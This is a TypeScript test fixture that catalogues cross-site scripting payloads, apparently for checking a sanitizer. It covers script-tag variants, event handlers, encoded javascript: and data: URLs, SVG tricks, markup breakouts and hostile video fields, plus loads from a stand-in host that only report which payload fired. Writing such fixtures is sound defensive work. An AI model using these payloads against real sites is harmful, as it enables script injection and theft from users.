// Markup a hostile or broken site could send. Every payload that manages to
// run calls the page's detector with its own id, so a run names what fired.
// The detector is installed in every frame by hostile_watch.ts; a frame
// without it falls back to the parent's, then to alert (seen as a dialog).

/** The script a payload runs when it gets the chance: `fire('x')` reports "x". */
export const fire = (id: string) => `(self.__pwned||parent.__pwned||alert)('${id}')`;

/** A host nobody owns; the e2e routes answer it with pages and scripts that report themselves. */
export const HOSTILE_HOST = 'hostile.invalid';
/**
 * Built from the host name so that two checks in hostile_watch.ts agree: its route answers
 * addresses under this origin, while its request log compares the host alone. The route therefore
 * covers plain http only, and a payload that named the host over https would be logged but not
 * answered. Names under .invalid are reserved and do not resolve, so whatever loads from here has
 * come from the route.
 */
export const HOSTILE_ORIGIN = `http://${HOSTILE_HOST}`;

/**
 * One piece of markup and the name it is reported under. The two belong together only by
 * convention: each entry writes its id a second time inside `fire(...)`, and nothing compares the
 * two spellings. Entries that load from the hostile host are reported under another name, for
 * example `remote:script-src.js`, because there the route's answer does the calling.
 */
export interface Payload {
  /**
   * Goes between single quotes in the payload's script and often into an unquoted attribute as
   * well, so it must hold no quotes, spaces or angle brackets. It should be unique in the list,
   * since a report carries the id and nothing else from the entry.
   */
  readonly id: string;
  readonly html: string;
  /** Leaves the markup after it unparsed or swallowed (an open comment, an unclosed raw-text tag): goes last in a batch. */
  readonly swallows?: boolean;
}

/**
 * Keeps the table to one line an entry. `swallows` defaults to false, so just the entries of the
 * last group have to pass it. The id is not put into the markup here: whoever adds an entry
 * repeats it in `fire`.
 */
const p = (id: string, html: string, swallows = false): Payload => ({ id, html, swallows });

// Character references for "javascript:" in the forms browsers decode inside attributes.
const jsDecimal = '&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;';
/**
 * The same characters as the decimal list, written in base 16: 0x6A is 106, so both lists open
 * with the same letter. The HTML parser decodes them before the address is read, so a filter that
 * searches the raw text for the scheme finds nothing while the browser still sees it.
 */
const jsHex = '&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;';
/**
 * Base64 uses no quotes or angle brackets, so a whole script element fits into a double-quoted
 * href without ending it, and its tag cannot be read in the raw markup. This runs in Node, before
 * the markup reaches a page.
 */
const b64 = (text: string) => Buffer.from(text).toString('base64');

/**
 * Order counts: `batches` deals entries out by position, so one inserted in the middle moves those
 * after it into other batches. The scripts from `fire` contain single quotes but no double ones,
 * which is why they sit whole in double-quoted attributes. Not every entry can report itself.
 * `style-body-hide` shows only in what the page looks like, and the two remote stylesheets show as
 * requests for a `css-applied-` picture once their rules are used.
 */
export const PAYLOADS: readonly Payload[] = [
  // <script> in its many spellings
  p('script-plain', `<script>${fire('script-plain')}</script>`),
  p('script-upper', `<SCRIPT>${fire('script-upper')}</SCRIPT>`),
  p('script-mixed', `<ScRiPt type="text/javascript">${fire('script-mixed')}</sCrIpT>`),
  p('script-nested', `<scr<script>ipt>${fire('script-nested')}</scr</script>ipt>`),
  p('script-src', `<script src="${HOSTILE_ORIGIN}/script-src.js"></script>`),
  p('script-slash', `<script/x>${fire('script-slash')}</script>`),
  p('script-module', `<script type="module">${fire('script-module')}</script>`),
  p('script-in-attr-break', `<p title="</p><script>${fire('script-in-attr-break')}</script>">घिरा शीर्षक</p>`),
  // Event handlers
  p('img-onerror', `<img src="x:broken" onerror="${fire('img-onerror')}">`),
  p('img-onerror-unquoted', `<img src=x onerror=${fire('img-onerror-unquoted')}>`),
  p('img-onload', `<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" onload="${fire('img-onload')}">`),
  p('svg-onload', `<svg onload="${fire('svg-onload')}"></svg>`),
  p('body-onload', `<body onload="${fire('body-onload')}">`),
  p('div-onmouseover', `<div onmouseover="${fire('div-onmouseover')}" style="padding:20px">ऊपर से गुज़रें</div>`),
  p('p-onclick', `<p onclick="${fire('p-onclick')}">छूकर देखें</p>`),
  p('input-autofocus', `<input autofocus onfocus="${fire('input-autofocus')}">`),
  p('details-ontoggle', `<details open ontoggle="${fire('details-ontoggle')}"><summary>खुला</summary>अंदर</details>`),
  p('video-onerror', `<video src="x:none" onerror="${fire('video-onerror')}"></video>`),
  p('audio-source-onerror', `<audio><source src="x:none" onerror="${fire('audio-source-onerror')}"></audio>`),
  p('marquee-onstart', `<marquee onstart="${fire('marquee-onstart')}">चलती पट्टी</marquee>`),
  p('select-onfocus', `<select autofocus onfocus="${fire('select-onfocus')}"><option>एक</option></select>`),
  p('animation-start', `<style>@keyframes hx{from{opacity:.9}to{opacity:1}}</style><b style="animation:hx 1s" onanimationstart="${fire('animation-start')}">चलता</b>`),
  // javascript: and data: addresses
  p('a-href-js', `<a href="javascript:${fire('a-href-js')}">ख़तरनाक कड़ी</a>`),
  p('a-href-js-space', `<a href="  JaVaScRiPt:${fire('a-href-js-space')}">खाली से शुरू कड़ी</a>`),
  p('a-href-js-tab', `<a href="java&#x09;script:${fire('a-href-js-tab')}">टैब वाली कड़ी</a>`),
  p('a-href-entity-dec', `<a href="${jsDecimal}${fire('a-href-entity-dec')}">अंकों वाली कड़ी</a>`),
  p('a-href-entity-hex', `<a href="${jsHex}${fire('a-href-entity-hex')}">हेक्स वाली कड़ी</a>`),
  p('a-href-entity-nosemi', `<a href="&#106avascript:${fire('a-href-entity-nosemi')}">बिना अर्धविराम</a>`),
  p('a-href-data-html', `<a href="data:text/html;base64,${b64(`<script>${fire('a-href-data-html')}</script>`)}">डेटा कड़ी</a>`),
  p('a-href-vbscript', `<a href="vbscript:msgbox('a-href-vbscript')">वीबी कड़ी</a>`),
  p('a-target-blank-js', `<a target="_blank" href="javascript:${fire('a-target-blank-js')}">नई खिड़की</a>`),
  p('iframe-src-js', `<iframe src="javascript:${fire('iframe-src-js')}"></iframe>`),
  p('iframe-src-data', `<iframe src="data:text/html,<script>${fire('iframe-src-data')}</script>"></iframe>`),
  p('iframe-srcdoc', `<iframe srcdoc="<script>${fire('iframe-srcdoc')}</script>"></iframe>`),
  p('iframe-srcdoc-entities', `<iframe srcdoc="&lt;img src=x onerror=&quot;${fire('iframe-srcdoc-entities')}&quot;&gt;"></iframe>`),
  p('iframe-remote', `<iframe src="${HOSTILE_ORIGIN}/iframe-remote.html"></iframe>`),
  p('form-action-js', `<form action="javascript:${fire('form-action-js')}"><button type="submit">भेजें</button></form>`),
  p('button-formaction', `<form><button formaction="javascript:${fire('button-formaction')}">भेजो</button></form>`),
  p('object-data', `<object data="data:text/html,<script>${fire('object-data')}</script>"></object>`),
  p('embed-src', `<embed src="data:text/html,<script>${fire('embed-src')}</script>">`),
  p('img-src-js', `<img src="javascript:${fire('img-src-js')}">`),
  // SVG
  p('svg-script', `<svg><script>${fire('svg-script')}</script></svg>`),
  p('svg-a-xlink', `<svg><a xlink:href="javascript:${fire('svg-a-xlink')}"><text x="10" y="20">एसवीजी कड़ी</text></a></svg>`),
  p('svg-animate-href', `<svg><a><animate attributeName="href" values="javascript:${fire('svg-animate-href')}"/><text x="10" y="20">छुएँ</text></a></svg>`),
  p('svg-set-href', `<svg><a><set attributeName="href" to="javascript:${fire('svg-set-href')}"/><text x="10" y="20">छुएँ</text></a></svg>`),
  p('svg-animate-onbegin', `<svg><animate onbegin="${fire('svg-animate-onbegin')}" attributeName="x" dur="1s"/></svg>`),
  p('svg-foreign-object', `<svg><foreignObject><iframe srcdoc="<script>${fire('svg-foreign-object')}</script>"></iframe></foreignObject></svg>`),
  p('math-xlink', `<math><maction actiontype="statusline" xlink:href="javascript:${fire('math-xlink')}">गणित</maction></math>`),
  // Style injection
  p('style-expression', `<p style="width:expression(${fire('style-expression')})">पुराना ढंग</p>`),
  p('style-url-js', `<p style="background-image:url('javascript:${fire('style-url-js')}')">पृष्ठभूमि</p>`),
  p('style-import', `<style>@import url("${HOSTILE_ORIGIN}/style-import.css");</style>`),
  p('link-stylesheet', `<link rel="stylesheet" href="${HOSTILE_ORIGIN}/link-stylesheet.css">`),
  p('style-attr-breakout', `<p style="color:red" "><img src=x onerror="${fire('style-attr-breakout')}">रंग</p>`),
  p('style-body-hide', '<style>body,#root{display:none!important}</style>'),
  // Whole-document tricks
  p('meta-refresh', `<meta http-equiv="refresh" content="0;url=javascript:${fire('meta-refresh')}">`),
  p('meta-refresh-data', `<meta http-equiv="refresh" content="0;url=data:text/html,<script>${fire('meta-refresh-data')}</script>">`),
  p('base-href', `<base href="javascript:${fire('base-href')}//"><a href="relative">सापेक्ष कड़ी</a>`),
  p('base-remote', `<base href="${HOSTILE_ORIGIN}/"><img src="base-remote.png">`),
  // Broken markup
  p('attr-quote-break', `<img alt="x" src='x:y' "onerror="${fire('attr-quote-break')}">`),
  p('attr-backtick', `<img src=\`x\` onerror=\`${fire('attr-backtick')}\`>`),
  p('unclosed-img', `<img src=x onerror="${fire('unclosed-img')}"`),
  p('comment-breakout', `<!--><img src=x onerror="${fire('comment-breakout')}">-->`),
  p('comment-dashes', `<!-- --!><img src=x onerror="${fire('comment-dashes')}"> -->`),
  p('cdata', `<![CDATA[><img src=x onerror="${fire('cdata')}">]]>`),
  p('entity-lt-script', `&lt;script&gt;${fire('entity-lt-script')}&lt;/script&gt;`),
  p('double-encoded', `&amp;lt;img src=x onerror=${fire('double-encoded')}&amp;gt;`),
  p('null-byte-tag', `<scri\u0000pt>${fire('null-byte-tag')}</scri\u0000pt>`),
  p('title-breakout', `</title><script>${fire('title-breakout')}</script>`),
  p('textarea-breakout', `<textarea></textarea><img src=x onerror="${fire('textarea-breakout')}">`),
  // Template and noscript
  p('template-content', `<template><img src=x onerror="${fire('template-content')}"></template>`),
  p('noscript-breakout', `<noscript><p title="</noscript><img src=x onerror=${fire('noscript-breakout')}>"></noscript>`),
  p('xmp-breakout', `<xmp><p title="</xmp><img src=x onerror=${fire('xmp-breakout')}>"></xmp>`),
  p('iframe-noembed', `<noembed><img title="</noembed><img src=x onerror=${fire('iframe-noembed')}>"></noembed>`),
  // Markup that swallows the rest of the batch
  p('open-comment', `<!-- <img src=x onerror="${fire('open-comment')}">`, true),
  p('open-script', `<script>${fire('open-script')}`, true),
  p('open-style', `<style>*{}</style><style>`, true),
  p('open-textarea', `<textarea><img src=x onerror="${fire('open-textarea')}">`, true),
];

/** The payloads in `count` batches of markup, each batch ending in at most one payload that swallows what follows. */
export function batches(count: number, separator = ''): string[] {
  // Both filters keep the order of PAYLOADS, so the same count gives the same batches on each run.
  const plain = PAYLOADS.filter((x) => !x.swallows);
  // There are four of these, so `count` has to be at least 4 for each to get a batch of its own.
  // With 3, the fourth would land in batch 0 behind the first, inside its open comment.
  const tails = PAYLOADS.filter((x) => x.swallows);
  // The callback makes a new array for each batch; filling with a single `[]` would make all
  // batches share it. A count of 0 leaves no batch to push to, and the next line throws.
  const out: string[][] = Array.from({ length: count }, () => []);
  // Deals the entries out like cards, so batch sizes differ by at most one. With a count of 4,
  // `script-plain` goes to batch 0, `script-nested` to batch 3 and `script-src`, at index 4, to
  // batch 0 again.
  plain.forEach((x, i) => out[i % count].push(x.html));
  // Has to come after the plain ones, or a tail would hide them from the parser. With a count of
  // 6, batches 0 to 3 get one tail each and the last two none.
  tails.forEach((x, i) => out[i % count].push(x.html));
  // The separator stands between payloads, not after the last. With the empty default neighbours
  // touch, so an entry with an unfinished tag, such as `unclosed-img`, reads on into the markup of
  // the next one up to its first closing bracket.
  return out.map((parts) => parts.join(separator));
}

/** Hostile video field values of a post: script and data addresses, and embeds with markup after their id. */
export const VIDEO_FIELDS: readonly { id: string; value: string }[] = [
  { id: 'video-js', value: `javascript:${fire('video-js')}` },
  { id: 'video-data-youtube', value: `data:text/html,<script>${fire('video-data-youtube')}</script>youtube?v=abc` },
  { id: 'video-youtube-quote', value: `https://www.youtube.com/watch?v=abc" onload="${fire('video-youtube-quote')}` },
  { id: 'video-youtube-tag', value: `https://www.youtube.com/watch?v="><script>${fire('video-youtube-tag')}</script>` },
  { id: 'video-dailymotion-srcdoc', value: `https://www.dailymotion.com/video/x" srcdoc="<script>${fire('video-dailymotion-srcdoc')}</script>` },
  { id: 'video-file-quote', value: `http://127.0.0.1:9/clip.mp4" onerror="${fire('video-file-quote')}` },
  { id: 'video-vbscript', value: `vbscript:msgbox("video-vbscript")` },
  { id: 'video-js-youtube', value: `javascript:${fire('video-js-youtube')}//youtube?v=abc` },
];

/** Video ids a broken API could send: markup, script addresses, paths that climb out of the embed. */
export const VIDEO_IDS: readonly string[] = [
  `"><img src=x onerror=${fire('video-id-tag')}>`,
  `javascript:${fire('video-id-js')}`,
  '../../../hostile.invalid/escape',
  `x?autoplay=1&origin=${HOSTILE_ORIGIN}#`,
  `abc' onload='${fire('video-id-quote')}`,
];
